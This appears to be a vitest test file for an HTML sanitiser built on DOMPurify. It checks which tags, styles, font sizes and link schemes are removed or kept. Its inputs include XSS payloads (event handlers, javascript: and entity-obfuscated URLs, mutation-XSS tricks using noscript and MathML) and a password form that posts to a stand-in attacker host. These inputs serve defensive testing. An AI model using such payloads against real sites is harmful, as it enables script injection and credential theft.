/*
 * Feeds HTML strings to `sanitizeHtml` and compares the returned markup, which pins down the tags,
 * attributes, inline styles, font sizes and link addresses that survive. Most tables compare exact
 * strings, so a change in serialisation fails them as well as a change in the rules. The sanitiser
 * builds its purifier on first use and keeps it for the module's lifetime, so the cases share one
 * instance. The last two tests depend on that: they check that this instance and DOMPurify's
 * default export do not affect each other, whichever is used first.
 */
import { describe, expect, it } from 'vitest';
import { sanitizeHtml } from './html_sanitizer';

// the fast check of the profile; the same kinds of input meet the real browser's CSS parser in the e2e corpus
describe('sanitiser profile', () => {
  // The expected strings show two effects besides removal. A style attribute is rewritten only
  // when a declaration is taken out: the overlay row loses position, inset and z-index and comes
  // back as "background-color: red;" with a closing semicolon, while the text-level row loses
  // nothing and keeps its original text without one. A forbidden control loses its tag but not its
  // text, so the password form leaves "Password " and "Go", and the select with its textarea
  // leaves "At"; style and script elements go together with their content.
  it.each([
    // restyling the app from inside a description
    ['a style element', '<p>x</p><style>#root{display:none!important}</style>', '<p>x</p>'],
    ['a style element in SVG', '<svg><style>*{display:none}</style></svg><p>x</p>', '<p>x</p>'],
    ['a link to a style sheet', '<link rel="stylesheet" href="https://evil.example/a.css"><p>x</p>', '<p>x</p>'],
    [
      'a full-screen overlay',
      '<div style="position:fixed; inset:0; z-index:2147483647; background-color:red">x</div>',
      '<div style="background-color: red;">x</div>',
    ],
    [
      'box and layout properties',
      '<p style="display:none; transform:scale(9); width:100vw; height:100vh; margin:-500px; opacity:0; top:0">x</p>',
      '<p>x</p>',
    ],
    [
      'text-level properties',
      '<span style="color: red; background-color: blue; text-align: center; font-weight: bold; font-style: italic; text-decoration-line: underline">t</span>',
      '<span style="color: red; background-color: blue; text-align: center; font-weight: bold; font-style: italic; text-decoration-line: underline">t</span>',
    ],
    [
      "the editor's font family",
      '<span style="font-family: monospace;">t</span>',
      '<span style="font-family: monospace;">t</span>',
    ],
    [
      'an image behind text',
      '<span style="background-image:url(https://css.evil.example/a.png); background-color: blue">b</span>',
      '<span style="background-color: blue;">b</span>',
    ],
    [
      'an app class',
      '<p class="MuiBackdrop-root css-1x ql-align-center ql-size-large">c</p>',
      '<p class="ql-align-center ql-size-large">c</p>',
    ],
    ['only app classes', '<p class="MuiModal-root">c</p>', '<p>c</p>'],
    ['data attributes the app finds its elements by', '<p data-route="/login" data-testid="toast">d</p>', '<p>d</p>'],
    ['ids and names that could meet the app', '<p id="root">i</p><a name="top">t</a>', '<p>i</p><a>t</a>'],
    [
      'box sizes on a table',
      '<table width="4000"><tr><td height="900">t</td></tr></table>',
      '<table><tbody><tr><td>t</td></tr></tbody></table>',
    ],
    [
      'an image keeps its own size',
      '<img src="https://school.example/a.png" width="10" height="5">',
      '<img src="https://school.example/a.png" width="10" height="5" alt="">',
    ],
    // forms that would post what a user types to another site
    [
      'a password form',
      '<form action="https://evil.example/steal" method="post"><label>Password <input type="password" name="pw"></label><button formaction="https://evil.example">Go</button></form>',
      '<label>Password </label>Go',
    ],
    ['choice controls', '<select><option>A</option></select><textarea>t</textarea>', 'At'],
    ['a dialog', '<dialog open>d</dialog>', 'd'],
    // scripts and handlers
    ['a handler', '<img src="x" onerror="window.__xss=1">', '<img src="x" alt="">'],
    // an image without a text alternative is decoration; one with a text keeps it
    ['an image with its text', '<img src="x" alt="Map of the route">', '<img src="x" alt="Map of the route">'],
    ['a script', '<p>a</p><script>window.__xss=1</script>', '<p>a</p>'],
    ['an embedded page', '<iframe srcdoc="<script>1</script>"></iframe><object data="x"></object>', ''],
    ['an autofocus handler', '<p autofocus onfocus="window.__xss=1" tabindex="0">f</p>', '<p tabindex="0">f</p>'],
    // tricky inputs: nesting, namespaces, comments, entities
    [
      'nested lists with styles and handlers',
      '<ul style="position:absolute"><li onclick="x()">a<ol><li style="color: red; top: 0">b<ul><li><a href="javascript:alert(1)">c</a></li></ul></li></ol></li></ul>',
      '<ul><li>a<ol><li style="color: red;">b<ul><li><a>c</a></li></ul></li></ol></li></ul>',
    ],
    [
      'an SVG with a script and a handler',
      '<svg onload="x()"><script>x()</script><a xlink:href="javascript:x()"><text>t</text></a></svg><p>p</p>',
      '<p>p</p>',
    ],
    [
      'upper-case handlers and a script link on an image',
      '<IMG SRC="javascript:x()" ONERROR="x()"><P ONMOUSEOVER="x()">p</P>',
      '<img alt=""><p>p</p>',
    ],
    [
      'markup hidden in a noscript title',
      '<noscript><p title="</noscript><img src=x onerror=x()>"></noscript><p>after</p>',
      '<p></p><p>after</p>',
    ],
    [
      'a MathML namespace confusion',
      '<math><mtext><table><mglyph><style><img src=x onerror=x()></style></mglyph></table></mtext></math>',
      '',
    ],
    [
      'a comment closing early',
      '<!--<img src=x onerror=x()>--><p>c</p><!-- a -- ><script>x()</script> -->',
      '<p>c</p>',
    ],
    [
      'a style with an important overlay and a good colour',
      '<p style="color: green !important; position: fixed !important">s</p>',
      '<p style="color: green !important;">s</p>',
    ],
    [
      'a template holding a script',
      '<template><script>x()</script><img src=x onerror=x()></template><b>b</b>',
      '<b>b</b>',
    ],
    [
      'an entity-split script scheme in a nested link',
      '<ol><li><a href="jav&#x61;script&colon;x()" style="font-size: 200px; color: blue">l</a></li></ol>',
      '<ol><li><a style="color: blue;">l</a></li></ol>',
    ],
    [
      'a base tag and a meta refresh',
      '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><p>m</p>',
      '<p>m</p>',
    ],
    ['plain text', 'just text & <b>bold</b> then 1 < 2', 'just text &amp; <b>bold</b> then 1 &lt; 2'],
    ['empty', '', ''],
  ])('%s', (_, html, expected) => {
    // twice: the profile is set up once and must hold for every later call
    expect([sanitizeHtml(html), sanitizeHtml(html)]).toEqual([expected, expected]);
  });

  // The limits are inclusive and depend on the unit: 48px passes and 49px fails, 5px is under the
  // minimum of 6, 12pt lies within 4.5 to 36, and 4rem exceeds 3. Relative units may only shrink,
  // so 0.8em and 90% stay while 2em and 300% go. Of the keywords, the absolute names and "smaller"
  // are accepted, which leaves "larger" out. The calc() and vw values do not match the
  // number-and-unit pattern at all.
  it.each([
    ['18px', true],
    ['48px', true],
    ['49px', false],
    ['200px', false],
    ['5px', false],
    ['12pt', true],
    ['1.5rem', true],
    ['4rem', false],
    ['0.8em', true],
    ['2em', false],
    ['90%', true],
    ['300%', false],
    ['large', true],
    ['xxx-large', true],
    ['larger', false],
    ['calc(100vh)', false],
    ['10vw', false],
  ])('font-size %s is kept: %s', (size, kept) => {
    const out = sanitizeHtml(`<span style="font-size: ${size}">t</span>`);
    // A refused size was the span's only declaration, so the emptied style attribute is removed
    // too. A kept size leaves the attribute untouched, hence no added semicolon.
    expect(out).toBe(kept ? `<span style="font-size: ${size}">t</span>` : '<span>t</span>');
  });

  // links keep only what the URL launcher would open, and never take the app's own tab
  it.each([
    ['https://school.example/notice', true],
    ['http://school.example/notice', true],
    ['HTTPS://SCHOOL.EXAMPLE/', true],
    ['tel:+919876543210', true],
    ['mailto:office@school.example', true],
    ['javascript:window.__xss=1', false],
    ['JaVaScRiPt:window.__xss=1', false],
    ['&#106;avascript:window.__xss=1', false],
    ['java&#x09;script:window.__xss=1', false],
    ['data:text/html,<script>1</script>', false],
    ['vbscript:x', false],
    ['file:///etc/passwd', false],
    ['https://bank.example@evil.example/', false],
    ['/home', false],
    ['#top', false],
  ])('link to %s is kept: %s', (href, kept) => {
    // The address goes into the markup unescaped, so the HTML parser decodes entities before any
    // check sees them: "&#106;avascript:" arrives as "javascript:". The relative "/home" and
    // "#top" pass DOMPurify's own address rules and are dropped by the launcher check. So is the
    // address with "@", where bank.example is only user information and evil.example is the host.
    const out = sanitizeHtml(`<a href="${href}">go</a>`);
    // A refused link keeps its text but gets neither target nor rel, because the link check
    // returns before setting them.
    if (!kept) expect(out).toBe('<a>go</a>');
    else {
      // Parsing the output again makes the check independent of attribute order and escaping.
      // `getAttribute` gives the address as written, whereas the `href` property would lower-case
      // the scheme and host of the upper-case row.
      const link = new DOMParser().parseFromString(out, 'text/html').querySelector('a');
      expect(link?.getAttribute('href')).toBe(href);
      expect(link?.getAttribute('target')).toBe('_blank');
      expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
    }
  });

  it('leaves DOMPurify itself with its default profile', async () => {
    const { default: DOMPurify } = await import('dompurify');
    // This call makes sure that the profiled instance and its hooks exist before the default
    // export is tried; as the instance is built lazily, the test could otherwise pass without
    // having met them.
    sanitizeHtml('<p>x</p>');
    // Each attribute here would be lost under the profile: the class is not an editor class, the
    // id is forbidden, and position is not a text style. Their survival shows that neither hooks
    // nor config reached the default export.
    expect(DOMPurify.sanitize('<p class="any" id="i" style="position:fixed">x</p>')).toBe(
      '<p class="any" id="i" style="position:fixed">x</p>',
    );
  });

  // The opposite direction of the test above: a config passed to the default export must not
  // replace the one set on the sanitiser's own instance.
  it('keeps its own profile after a use of DOMPurify with another config', async () => {
    const { default: DOMPurify } = await import('dompurify');
    sanitizeHtml('<p>x</p>');
    expect(DOMPurify.sanitize('<form><input name="n"></form>', { ALLOWED_TAGS: ['form', 'input'] })).toBe(
      '<form><input name="n"></form>',
    );
    // The form and its input disappear although the call before allowed both, and the paragraph
    // loses its id and its emptied style.
    expect(sanitizeHtml('<form><input name="n"></form><p id="root" style="position:fixed">p</p>')).toBe('<p>p</p>');
  });
});
